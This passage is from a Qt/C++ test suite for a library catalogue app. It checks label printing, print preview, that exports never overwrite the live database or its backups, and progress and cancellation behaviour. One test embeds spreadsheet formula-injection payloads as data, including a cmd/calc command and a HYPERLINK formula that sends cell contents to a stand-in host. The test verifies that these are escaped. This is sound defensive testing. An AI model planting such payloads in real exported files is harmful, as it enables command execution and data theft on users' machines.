                             .split(QLatin1Char('\n'), Qt::SkipEmptyParts);
        ma.sort();
        return ma;
    };

    pdfLu = jia.lu() + QStringLiteral("/spine.pdf");
    QAbstractButton* b = beiFengAnNiu(*w, BIAO_QIAN);
    QVERIFY(b);
    QAction* shuJi = nullptr;
    for (QAction* a : b->actions())
        if (a->text() == QStringLiteral("书脊标签"))
            shuJi = a;
    QVERIFY(shuJi);
    // With this policy the button's own actions form its context menu, which is where 书脊标签 is
    // offered.
    QCOMPARE(b->contextMenuPolicy(), Qt::ActionsContextMenu);
    shuJi->trigger();
    QVERIFY(fu.daFuLe);
    QCOMPARE(pdfYeShu(pdfLu), 1);
    QString t = pdfYe(pdfLu, 1);
    QVERIFY2(t.contains(QStringLiteral("I247.5/12")), qPrintable(t));
    QVERIFY2(t.contains(QStringLiteral("边城")) && t.contains(QStringLiteral("呐喊")), qPrintable(t));
    QCOMPARE(duYe(), (QStringList{"7", "8"}));

    // The plain sheet has no call number.
    pdfLu = jia.lu() + QStringLiteral("/plain.pdf");
    // A new DaFu is needed because fu stopped after answering the first dialog.
    DaFu<QInputDialog> fu2([](QInputDialog* d) { d->accept(); });
    beiFengAnNiu(*w, BIAO_QIAN)->click();
    QVERIFY(fu2.daFuLe);
    QCOMPARE(pdfYeShu(pdfLu), 1);
    t = pdfYe(pdfLu, 1);
    QVERIFY2(!t.contains(QStringLiteral("I247.5")), qPrintable(t));
    QVERIFY2(t.contains(QStringLiteral("边城")) && t.contains(QStringLiteral("呐喊")), qPrintable(t));
    QCOMPARE(duYe(), (QStringList{"7", "8"}));
}

void tst_lists::realPreviewShowsPages()
{
    JiaYuan jia;
    TiShi tishi;
    // No JiaDuiHua here, so the hooks restored by earlier tests stay in place and the real preview
    // shows.
    auto w = dengLuHou();
    QVERIFY(tianHenDuoShu(100));
    lieChuShu(*w);
    int ye = -1;
    QString biaoTi;
    DaFu<QPrintPreviewDialog> fu([&](QPrintPreviewDialog* d) {
        auto* yuLan = d->findChild<QPrintPreviewWidget*>();
        ye = yuLan ? yuLan->pageCount() : -1;
        biaoTi = d->windowTitle();
        d->reject();
    });
    beiFengAnNiu(*w, DA_YIN)->click();
    QVERIFY(fu.daFuLe);
    QCOMPARE(biaoTi, QStringLiteral("打印预览"));
    QVERIFY2(ye >= 3, qPrintable(QString::number(ye)));  // 100 rows do not fit on two pages
}

void tst_lists::outputsNeverReplaceDatabaseFiles_data()
{
    QTest::addColumn<QString>("shuChuMing");
    // Every output the backup panel can write.
    for (const char* m : {"database", "xlsx", "csv", "pdf", "labels"})
        QTest::newRow(m) << QString::fromLatin1(m);
}

void tst_lists::outputsNeverReplaceDatabaseFiles()
{
    QFETCH(QString, shuChuMing);
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    QVERIFY(tianShu({1, "书", "", "", "", "", "", "", "未借", "", ""}));
    lieChuShu(*w);

    // {H} home, {D} documents, {B} the dated-backup folder, {N} the live file's name, {S} the
    // suffix of this output. Links: {H}/L{S} to the live file, {H}/F to {D}, {H}/J{S} to a
    // journal not there yet, {H}/R{S} to the safety copy of a reset, {H}/BF to {B}.
    const QString S = houZhui(shuChuMing);
    // The live database file's name, in the documents folder.
    const QString N = QStringLiteral("墨舟-ink-skiff-数据库文件.dat");
    const QString D = jia.wenDang(), H = jia.lu(), B = D + QStringLiteral("/墨舟-ink-skiff-备份");
    QVERIFY(QDir().mkpath(B));
    QVERIFY(xieWenJian(D + QStringLiteral("/墨舟-ink-skiff-数据库文件-导入前.dat"), "safety copy of an import"));
    QVERIFY(xieWenJian(D + QStringLiteral("/墨舟-ink-skiff-数据库文件-重置前.dat"), "safety copy of a reset"));
    QVERIFY(xieWenJian(B + QStringLiteral("/墨舟-ink-skiff-2024-01-01-000000.dat"), "a dated backup"));
    // L points at the live file, J at a journal not yet created, and R at the reset's safety copy,
    // each with this output's suffix.
    QVERIFY(QFile::link(D + QLatin1Char('/') + N, H + QStringLiteral("/L") + S));
    QVERIFY(QFile::link(D, H + QStringLiteral("/F")));
    QVERIFY(QFile::link(D + QLatin1Char('/') + N + QStringLiteral("-journal"), H + QStringLiteral("/J") + S));
    QVERIFY(QFile::link(D + QStringLiteral("/墨舟-ink-skiff-数据库文件-重置前.dat"), H + QStringLiteral("/R") + S));
    QVERIFY(QFile::link(B, H + QStringLiteral("/BF")));

    // The refusal endings for a journal, a safety copy and the backup folder.
    const QString RI_ZHI = QStringLiteral("】：这是数据库文件的日志，数据库要靠它保持完整。请另选文件名。");
    const QString FU_BEN = QStringLiteral("】：这是导入或重置前保留的数据库安全副本。请另选文件名。");
    const QString BEI_FEN = QStringLiteral("】：自动备份文件夹只存放自动备份。请另选文件夹。");
    // One target to try, with the refusal it must draw.
    struct XieFa {
        const char* ming;
        QString lu;
        QString qian, hou;  // the refusal: text before and after the path ("" and "" for the live file)
    };
    QVector<XieFa> xieFa{
        {"link to the live file", H + QStringLiteral("/L") + S, {}, {}},
        {"link to a journal not there yet", H + QStringLiteral("/J") + S, QStringLiteral("无法替换【"), RI_ZHI},
        {"link to the safety copy of a reset", H + QStringLiteral("/R") + S, QStringLiteral("无法替换【"), FU_BEN},
        {"new name in the backup folder", B + QStringLiteral("/x") + S, QStringLiteral("无法保存到【"), BEI_FEN},
        {"backup folder through a link", H + QStringLiteral("/BF/y") + S, QStringLiteral("无法保存到【"), BEI_FEN},
    };
    // A CSV file is chosen by its suffix; names without it are spreadsheets, tried as xlsx.
    if (shuChuMing != QLatin1String("csv")) {
        xieFa += QVector<XieFa>{
            {"live file", D + QLatin1Char('/') + N, {}, {}},
            {"dot-dot", D + QStringLiteral("/../Documents/") + N, {}, {}},
            {"doubled slash and dot", D + QStringLiteral("//./") + N, {}, {}},
            {"linked folder", H + QStringLiteral("/F/") + N, {}, {}},
            {"journal", D + QLatin1Char('/') + N + QStringLiteral("-journal"), QStringLiteral("无法替换【"), RI_ZHI},
            {"WAL in a linked folder", H + QStringLiteral("/F/") + N + QStringLiteral("-wal"),
             QStringLiteral("无法替换【"), RI_ZHI},
            {"safety copy of an import", D + QStringLiteral("/墨舟-ink-skiff-数据库文件-导入前.dat"),
             QStringLiteral("无法替换【"), FU_BEN},
            {"its journal", D + QStringLiteral("/墨舟-ink-skiff-数据库文件-导入前.dat-journal"),
             QStringLiteral("无法替换【"), FU_BEN},
            {"a dated backup", B + QStringLiteral("/墨舟-ink-skiff-2024-01-01-000000.dat"),
             QStringLiteral("无法保存到【"), BEI_FEN},
        };
    }
    // Only the database export turns this name into the live file.
    if (shuChuMing == QLatin1String("database"))
        xieFa.append({"live file without suffix", D + QStringLiteral("/墨舟-ink-skiff-数据库文件"), {}, {}});

    // Snapshot of everything below home before any attempt; it must be the same after each one.
    const QMap<QString, QByteArray> qian = quanBuWenJian(H);
    QVERIFY(!qian.isEmpty());
    for (const XieFa& x : xieFa) {
        const QByteArray ming = x.ming;
        tishi.qingKong();
        // A confirmation would take this 取消 and leave the target alone, so the checks below also
        // notice one that should not have been asked.
        tishi.daFu(QStringLiteral("取消"));  // declines a confirmation that must not come
        QVERIFY2(shuChu(*w, shuChuMing, x.lu), ming.constData());
        // The queued answer is still unused, so no confirmation was asked.
        QVERIFY2(tishi.daiDaFu(), ming.constData());
        // Exactly one prompt: the refusal.
        QVERIFY2(tishi.jiLu.size() == 1, (ming + ": " + tishi.wenBen().join(QLatin1Char('|')).toUtf8()).constData());
        const QString wen = tishi.jiLu[0].wenBen;
        if (x.qian.isEmpty()) {
            QVERIFY2(wen == QStringLiteral("无法替换数据库文件本身。"), (ming + ": " + wen.toUtf8()).constData());
        } else {
            // The path shown is the one chosen or the one with the suffix added.
            const bool hao = wen == x.qian + x.lu + x.hou || wen == x.qian + x.lu + S + x.hou;
            QVERIFY2(hao, (ming + ": " + wen.toUtf8()).constData());
        }
        // Nothing below home changed, links included.
        QVERIFY2(quanBuWenJian(H) == qian, ming.constData());
    }
    tishi.qingKong();
}

void tst_lists::appendedSuffixAsksBeforeReplacing_data()
{
    QTest::addColumn<QString>("shuChuMing");
    // CSV is left out: it needs its suffix typed, so no suffix is ever appended to it.
    for (const char* m : {"database", "xlsx", "pdf", "labels"})
        QTest::newRow(m) << QString::fromLatin1(m);
}

void tst_lists::appendedSuffixAsksBeforeReplacing()
{
    QFETCH(QString, shuChuMing);
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    QVERIFY(tianShu({1, "书", "", "", "", "", "", "", "未借", "", ""}));
    lieChuShu(*w);
    // The chosen name lacks a suffix; the output adds one and meets the older file mu.
    const QString xuan = jia.lu() + QStringLiteral("/report");
    const QString mu = xuan + houZhui(shuChuMing);
    QVERIFY(xieWenJian(mu, "an older report"));
    const QMap<QString, QByteArray> qian = quanBuWenJian(jia.lu());
    const QString wen = QStringLiteral("文件【") + mu + QStringLiteral("】已存在，要替换它吗？");

    // "取消" keeps the old file.
    tishi.qingKong();
    tishi.daFu(QStringLiteral("取消"));
    // Returns true when the output ran, whatever the answer to the replacement question.
    QVERIFY(shuChu(*w, shuChuMing, xuan));
    // The answer was used, so the replacement question was asked.
    QVERIFY(!tishi.daiDaFu());
    QCOMPARE(tishi.wenBen(), QStringList{wen});
    // The prompt offers 确定 and 取消, in that order.
    QCOMPARE(tishi.jiLu[0].anNiu, (QStringList{QStringLiteral("确定"), QStringLiteral("取消")}));
    QCOMPARE(quanBuWenJian(jia.lu()), qian);

    // "确定" replaces it; asked once: then only the export's own confirmation and the outcome.
    tishi.qingKong();
    tishi.daFu(QStringLiteral("确定"));
    // The database export then asks for its own confirmation, which needs a second 确定.
    if (shuChuMing == QLatin1String("database"))
        tishi.daFu(QStringLiteral("确定"));
    QVERIFY(shuChu(*w, shuChuMing, xuan));
    QVERIFY(!tishi.daiDaFu());
    QStringList qiWang{wen};
    if (shuChuMing == QLatin1String("database"))
        qiWang << QStringLiteral("确定导出:【") + mu + QStringLiteral("】吗？") << QStringLiteral("导出成功。");
    else if (shuChuMing == QLatin1String("xlsx"))
        qiWang << QStringLiteral("导出成功：【") + mu + QStringLiteral("】");
    else
        qiWang << QStringLiteral("已打印到PDF文件：【") + mu + QStringLiteral("】");
    QCOMPARE(tishi.wenBen(), qiWang);
    // The file's opening bytes show which writer replaced mu.
    const QByteArray tou = shuChuMing == QLatin1String("database") ? QByteArray("SQLite format 3")
                           : shuChuMing == QLatin1String("xlsx")   ? QByteArray("PK")
                                                                   : QByteArray("%PDF");
    const QByteArray nei = duWenJian(mu);
    QVERIFY2(nei.startsWith(tou), nei.left(20).constData());
    // Nothing but the target changed (and the list of export folders); no temporary file is left.
    QMap<QString, QByteArray> hou = quanBuWenJian(jia.lu());
    // The list of export folders is written by the export itself, so it is dropped before
    // comparing.
    hou.remove(jia.lu() + QStringLiteral("/.config/ink-skiff/export-folders"));
    // Only keys are compared: mu's contents changed, but no file was added or removed.
    QCOMPARE(hou.keys(), qian.keys());
}

void tst_lists::previewPrintsToFilesOnlyThroughTheProgram()
{
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    // Set after JiaDuiHua, so the real preview shows; JiaDuiHua's destructor restores the hooks at
    // the end.
    beifen::yuLanDaYin = beifen::zhenYuLanDaYin;
    auto w = dengLuHou();
    QVERIFY(tianShu({1, "书", "", "", "", "", "", "", "未借", "", ""}));
    lieChuShu(*w);
    // The toolkit's own text for its print action, translated as the running application shows it.
    const QString qtDaYin = QCoreApplication::translate("QPrintPreviewDialog", "Print");
    QStringList kanJian;               // visible actions of the preview
    bool youWenJianXuanXiang = false;  // a print dialog offered printing to a file
    int daYinDuiHua = 0;
    DaFu<QPrintPreviewDialog> yuLan([&](QPrintPreviewDialog* d) {
        // Lives only while the outer lambda runs. It rejects any print dialog that triggering an
        // action opens, and records whether that dialog offered printing to a file.
        DaFu<QPrintDialog> jian([&](QPrintDialog* p) {
            ++daYinDuiHua;
            youWenJianXuanXiang = youWenJianXuanXiang || p->testOption(QAbstractPrintDialog::PrintToFile);
            p->reject();
        });
        const QList<QAction*> dongZuo = d->findChildren<QAction*>();
        for (QAction* a : dongZuo)
            if (a->isVisible() && !a->text().isEmpty())
                kanJian << a->text();
        // Every action that prints, the toolkit's hidden one included, as a shortcut could.
        tishi.qingKong();
        // Triggers both the toolkit's print action and the program's 打印…, hidden or not.
        for (QAction* a : dongZuo)
            if (a->text() == qtDaYin || a->text() == QStringLiteral("打印…"))
                a->trigger();
        if (d->isVisible())
            d->reject();
    });
    const QMap<QString, QByteArray> qian = quanBuWenJian(jia.lu());
    beiFengAnNiu(*w, DA_YIN)->click();
    QVERIFY(yuLan.daFuLe);
    // The toolkit's print action is hidden; the program's PDF action is visible.
    QVERIFY2(!kanJian.contains(qtDaYin), qPrintable(kanJian.join(QLatin1Char('|'))));
    QVERIFY2(kanJian.contains(PDF_DONG_ZUO), qPrintable(kanJian.join(QLatin1Char('|'))));
    QVERIFY(!youWenJianXuanXiang);
    // Without a printer the print action says where a PDF file comes from instead.
    if (daYinDuiHua == 0)
        QCOMPARE(tishi.wenBen(),
                 QStringList{QStringLiteral("没有找到打印机。要保存为PDF文件，请用“打印到PDF文件…”。")});
    // No file below home was created or changed by any of this.
    QCOMPARE(quanBuWenJian(jia.lu()), qian);
}

// A function chosen while the buttons still fade in after the login keeps its button disabled:
// the fade-in's last frame enabled it, and a second click then chose it again and emptied the
// table it had just listed.
void tst_lists::loginFadeInKeepsTheChosenFunction()
{
    JiaYuan jia;
    TiShi tishi;
    auto w = dengLuHou();
    QVERIFY(tianShu({1, "书", "", "", "", "", "", "", "未借", "", ""}));
    lieChuShu(*w);
    // The chosen function's button is disabled while the function is shown.
    QVERIFY(!w->qpb_ShuJi->isEnabled());
    // Waits up to 10 s for the login timer to stop, since its final frame is when a button would
    // be re-enabled.
    QTRY_VERIFY_WITH_TIMEOUT(!w->qtm_DengLuHou->isActive(), 10000);
    QVERIFY(!w->qpb_ShuJi->isEnabled());
    // A click on a disabled button does nothing, so the listed row stays in the table.
    w->qpb_ShuJi->click();
    QCOMPARE(qsim_BiaoGe->rowCount(), 1);
}

void tst_lists::csvCellsAreNoFormulas()
{
    struct Ge {
        const char* ming;
        int lie;  // column of the book table
        const char* zhi;
        const char* csvZhi;  // the field in the CSV file, unquoted
        bool shuZi;          // a number in the workbook (its column holds numbers only)
    };
    // In the CSV, a field starting with =, +, @, a tab or a carriage return gets a leading
    // apostrophe, as does a minus not followed by a plain number, and quotes are doubled. A plain
    // -1.5 or -5 stays as written, -012 is quoted, and text with = later or after a space is left
    // alone.
    const Ge ge[] = {
        {"equals", 1, "=1+1", "'=1+1", false},
        {"plus", 1, "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0", false},
        {"minus before a command", 2, "-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0", false},
        {"at", 10, "@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0", false},
        {"tab", 1, "\t=1+1", "'\t=1+1", false},
        {"carriage return", 1, "\r=HYPERLINK(\"http://x\")", "'\r=HYPERLINK(\"\"http://x\"\")", false},
        {"quotes", 10, "=HYPERLINK(\"http://x?\"&A1)", "'=HYPERLINK(\"\"http://x?\"\"&A1)", false},
        // Plain numbers are no formulas: kept as they are, in a price column and among texts.
        {"negative price", 5, "-1.5", "-1.5", true},
        {"negative number as a remark", 10, "-5", "-5", false},
        {"minus before a leading zero", 4, "-012", "'-012", false},
        {"equals later in the text", 1, "a=1+1", "a=1+1", false},
        {"blank before equals", 1, " =1+1", " =1+1", false},
    };
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    QVector<QVariantList> shu;
    for (int i = 0; i < int(sizeof(ge) / sizeof(ge[0])); ++i) {
        // Each book is titled 书N; the column under test is overwritten with its value.
        QVariantList s{i + 1, QStringLiteral("书%1").arg(i + 1), "", "", "", "", "", "", "未借", "", ""};
        s[ge[i].lie] = QString::fromUtf8(ge[i].zhi);
        QVERIFY(tianShu(s));
        shu << s;
    }
    lieChuShu(*w);
    const QString csv = jia.lu() + QStringLiteral("/t.csv");
    const QString xlsx = jia.lu() + QStringLiteral("/t.xlsx");
    tishi.qingKong();
    daAn = QStringList{csv};
    beiFengAnNiu(*w, DAO_CHU)->click();
    daAn = QStringList{xlsx};
    beiFengAnNiu(*w, DAO_CHU)->click();
    // Both exports must succeed, CSV first and workbook second.
    QCOMPARE(tishi.wenBen(), (QStringList{QStringLiteral("导出成功：【") + csv + QStringLiteral("】"),
                                          QStringLiteral("导出成功：【") + xlsx + QStringLiteral("】")}));

    // Each data line: every field quoted, the one under test in its column.
    QByteArray qiWang;
    // Expected data lines: every field quoted, and the tested column holding its CSV form.
    for (int i = 0; i < shu.size(); ++i) {
        QStringList ziDuan;
        for (const QVariant& v : shu[i])
            ziDuan << QLatin1Char('"') + v.toString() + QLatin1Char('"');
        ziDuan[ge[i].lie] = QLatin1Char('"') + QString::fromUtf8(ge[i].csvZhi) + QLatin1Char('"');
        qiWang += ziDuan.join(QLatin1Char(',')).toUtf8() + "\r\n";
    }
    const QByteArray nei = duWenJian(csv);
    const QByteArray shuJuHang = nei.mid(nei.indexOf("\r\n") + 2);
    for (int i = 0; i < shu.size(); ++i) {
        // Each line is compared on its own first, so a failure names the case before the whole
        // block is compared.
        const QByteArray yao = qiWang.split('\n').value(i), shi = shuJuHang.split('\n').value(i);
        QVERIFY2(shi == yao, (QByteArray(ge[i].ming) + ": " + shi).constData());
    }
    QCOMPARE(shuJuHang, qiWang);

    // The workbook keeps texts as texts (no formula, no added quote) and numbers as numbers.
    const Xlsx x = duXlsx(xlsx);
    for (int i = 0; i < shu.size(); ++i) {
        const XlsxGe g = x.ge.value(geMing(i + 1, ge[i].lie));
        // _x000D_ is the workbook's escape for a carriage return, turned back before comparing.
        QVERIFY2(QString(g.wenBen).replace(QStringLiteral("_x000D_"), QStringLiteral("\r"))
                     == QString::fromUtf8(ge[i].zhi),
                 (QByteArray(ge[i].ming) + ": " + g.wenBen.toUtf8()).constData());
        QVERIFY2(g.shuZi == ge[i].shuZi, ge[i].ming);
    }
    // No <f> element anywhere in the sheet, so no cell holds a formula.
    QVERIFY(!yunXing(QStringLiteral("unzip"), {QStringLiteral("-p"), xlsx, QStringLiteral("xl/worksheets/sheet1.xml")})
                 .contains(QStringLiteral("<f>")));
}

QTEST_MAIN(tst_lists)
// A CSV file of `n` new books.
QByteArray xinShuCsv(int n)
{
    // For n = 2 this gives "书名,作者\n新书1,作者1\n新书2,作者2\n".
    QString wen = QStringLiteral("书名,作者\n");
    for (int i = 1; i <= n; ++i)
        wen += QStringLiteral("新书%1,作者%1\n").arg(i);
    return wen.toUtf8();
}

void tst_lists::longJobsCountWhileTheWindowRuns_data()
{
    QTest::addColumn<QString>("zuo");
    QTest::newRow("xlsx export") << "xlsx";
    QTest::newRow("csv export") << "csv";
    QTest::newRow("import") << "import";
    QTest::newRow("pdf of the table") << "pdf";
    QTest::newRow("labels") << "labels";
}

// The job's dialog shows how far it is while the job runs, the window's timers keep firing,
// and the job ends as it always did.
void tst_lists::longJobsCountWhileTheWindowRuns()
{
    QFETCH(QString, zuo);
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    // Enough rows for the job to run through several progress steps.
    constexpr int N = 1500;
    const bool daoRuZuo = zuo == QLatin1String("import");
    const bool daYinZuo = zuo == QLatin1String("pdf") || zuo == QLatin1String("labels");
    // The import reads a CSV and the print jobs write a PDF; the exports use their own name as the
    // suffix.
    const QString lu = jia.lu() + QStringLiteral("/job.") + (daoRuZuo ? QStringLiteral("csv") : daYinZuo ? QStringLiteral("pdf") : zuo);
    if (daoRuZuo) {
        QVERIFY(xieWenJian(lu, xinShuCsv(N)));
    } else {
        QVERIFY(tianHenDuoShu(N));
        lieChuShu(*w);
    }
    tishi.qingKong();
    // The import's first job reads the file, the table's printout first measures its columns;
    // the second writes, and is the one held.
    ChangGongZuo chang(daoRuZuo || zuo == QLatin1String("pdf") ? 1 : 0, false);
    // The total last read from the progress label, once it showed the whole count.
    QString kanDao;
    int tiaoDong = 0;
    QTimer miaoBiao;
    // The whole count, once the job has done its work: "1500 / 1500".
    const QRegularExpression quanBu(QStringLiteral("\\b(\\d+) / \\1$"));
    connect(&miaoBiao, &QTimer::timeout, [&] {
        QProgressDialog* d = jinDuDuiHua();
        // Acts only while a progress dialog is shown and the job is held.
        if (!d || !chang.zhuZhu())
            return;
        const QRegularExpressionMatch m = quanBu.match(d->labelText());
        if (m.hasMatch()) {
            kanDao = m.captured(1);
            // Held after its work: the loop has to run on for the test to see more ticks.
            if (++tiaoDong == 3)
                chang.ting.fang.release();
        }
    });
    miaoBiao.start(10);
    tishi.qingKong();
    if (daoRuZuo) {
        daoRu(*w, lu);
        QCOMPARE(tishi.zuiHouWenBen(), QStringLiteral("导入完成：增加%1本书籍，跳过0行。").arg(N));
        QCOMPARE(zhi(QStringLiteral("SELECT COUNT(*) FROM shuJi")).toInt(), N);
    } else if (daYinZuo) {
        QAbstractButton* b = beiFengAnNiu(*w, zuo == QLatin1String("pdf") ? DA_YIN : BIAO_QIAN);
        QVERIFY(b);
        pdfLu = lu;
        DaFu<QInputDialog> qiShi([](QInputDialog* d) { d->accept(); });
        b->click();
        // Every page, or every label, counted.
        QCOMPARE(kanDao.toInt(), zuo == QLatin1String("pdf") ? pdfYeShu(lu) : N);
        // The output spans more than one page.
        QVERIFY(pdfYeShu(lu) > 1);
        // The last page carries the final number, that of the last row or label.
        QVERIFY2(pdfYe(lu, pdfYeShu(lu)).contains(QString::number(N)), qPrintable(pdfYe(lu, pdfYeShu(lu))));
    } else {
        QAbstractButton* b = beiFengAnNiu(*w, DAO_CHU);
        QVERIFY(b);
        daAn = QStringList{lu};
        b->click();
        QCOMPARE(tishi.zuiHouWenBen(), QStringLiteral("导出成功：【") + lu + QStringLiteral("】"));
        const QByteArray nei = duWenJian(lu);
        QVERIFY(nei.startsWith(zuo == QLatin1String("csv") ? QByteArray("\xEF\xBB\xBF") : QByteArray("PK")));
        if (zuo == QLatin1String("csv"))
            QCOMPARE(nei.count("\r\n"), N + 1);
        else
            QCOMPARE(duXlsx(lu).ge.value(geMing(N, 1)).wenBen, QStringLiteral("测试书籍%1：一部关于小城图书馆的长篇小说").arg(N));
    }
    // The print jobs count pages or labels, which were checked above.
    if (!daYinZuo)
        QCOMPARE(kanDao, QString::number(N));
    QVERIFY(tiaoDong >= 3);
    // The progress dialog is closed once the job has ended.
    QVERIFY(!jinDuDuiHua());
}

void tst_lists::cancelledJobsLeaveTheirTarget_data()
{
    longJobsCountWhileTheWindowRuns_data();
}

// A cancel before the job has written leaves the old file byte for byte and the catalogue as
// it was, and leaves no temporary file behind.
void tst_lists::cancelledJobsLeaveTheirTarget()
{
    QFETCH(QString, zuo);
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    const bool daoRuZuo = zuo == QLatin1String("import");
    const bool daYinZuo = zuo == QLatin1String("pdf") || zuo == QLatin1String("labels");
    // The catalogue count checked at the end must still be 300.
    QVERIFY(tianHenDuoShu(300));
    const QString muLu = jia.lu() + QStringLiteral("/out");
    QVERIFY(QDir().mkpath(muLu));
    const QString ming = QStringLiteral("job.") + (daoRuZuo ? QStringLiteral("csv") : daYinZuo ? QStringLiteral("pdf") : zuo);
    const QString lu = muLu + QLatin1Char('/') + ming;
    // For the import the target is its own source, a 200-book CSV; for the outputs it is a short
    // text that must survive byte for byte.
    const QByteArray jiu = daoRuZuo ? xinShuCsv(200) : QByteArray("the old file\n");
    QVERIFY(xieWenJian(lu, jiu));
    if (!daoRuZuo)
        lieChuShu(*w);
    // Held before the job that writes (the table's printout first measures its columns).
    ChangGongZuo chang(daoRuZuo || zuo == QLatin1String("pdf") ? 1 : 0, true);
    bool quXiaoLe = false;
    QTimer miaoBiao;
    connect(&miaoBiao, &QTimer::timeout, [&] {
        QProgressDialog* d = jinDuDuiHua();
        // Cancels only once, and only while the job is held.
        if (!d || quXiaoLe || !chang.zhuZhu())
            return;
        QPushButton* quXiao = quXiaoAnNiu(d);
        if (!quXiao)
            return;
        quXiaoLe = true;
        // A real click, through the dialog's window as the mouse sends it.
        QTest::mouseClick(d->windowHandle(), Qt::LeftButton, {}, quXiao->mapTo(d, quXiao->rect().center()));
        // Released after the click, so the job goes on and meets the cancellation.
        chang.ting.fang.release();
    });
    miaoBiao.start(10);
    tishi.qingKong();
    if (daoRuZuo) {
        daoRu(*w, lu);
        QCOMPARE(tishi.zuiHouWenBen(), QStringLiteral("已取消导入，没有写入任何书籍。"));
    } else if (daYinZuo) {
        QAbstractButton* b = beiFengAnNiu(*w, zuo == QLatin1String("pdf") ? DA_YIN : BIAO_QIAN);
        QVERIFY(b);
        pdfLu = lu;
        DaFu<QInputDialog> qiShi([](QInputDialog* d) { d->accept(); });
        b->click();
        // No message naming a PDF file, so nothing was printed.
        QVERIFY2(!tishi.wenBen().join(QLatin1Char('|')).contains(QStringLiteral("PDF")),
                 qPrintable(tishi.wenBen().join(QLatin1Char('|'))));
    } else {
        QAbstractButton* b = beiFengAnNiu(*w, DAO_CHU);
        QVERIFY(b);
        daAn = QStringList{lu};
        b->click();
        // No export outcome was reported.
        QVERIFY2(!tishi.wenBen().join(QLatin1Char('|')).contains(QStringLiteral("导出")),
                 qPrintable(tishi.wenBen().join(QLatin1Char('|'))));
    }
    QVERIFY(quXiaoLe);
    QCOMPARE(duWenJian(lu), jiu);
    // The folder holds only the target, so no temporary file is left.
    QCOMPARE(QDir(muLu).entryList(QDir::Files | QDir::Hidden), QStringList{ming});
    // Still 300 books for every case, the cancelled import included.
    QCOMPARE(zhi(QStringLiteral("SELECT COUNT(*) FROM shuJi")).toInt(), 300);
    // The progress dialog is closed after the cancel.
    QVERIFY(!jinDuDuiHua());
}

#include "tst_lists.moc"
